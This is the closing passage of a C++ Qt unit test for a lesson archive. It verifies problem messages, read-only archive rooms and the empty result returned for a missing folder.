        // The two are compared for emptiness first, because the contains() below is true for any
        // message when the expected text is empty.
        QCOMPARE(lesson.problem.isEmpty(), wanted.problem.isEmpty());
        QVERIFY2(lesson.problem.contains(wanted.problem), qPrintable(lesson.problem));
    }
    // Each listed lesson opens as the read-only room it is.
    QVERIFY(Room::open(lessons.at(1).folder).isArchive());
    // A folder that does not exist gives an empty list and no exception.
    QCOMPARE(LessonArchive::archivedLessons(archives.filePath(u"missing"_s)).size(), 0);
}

QTEST_GUILESS_MAIN(RoomRulesTest)
#include "tst_roomrules.moc"
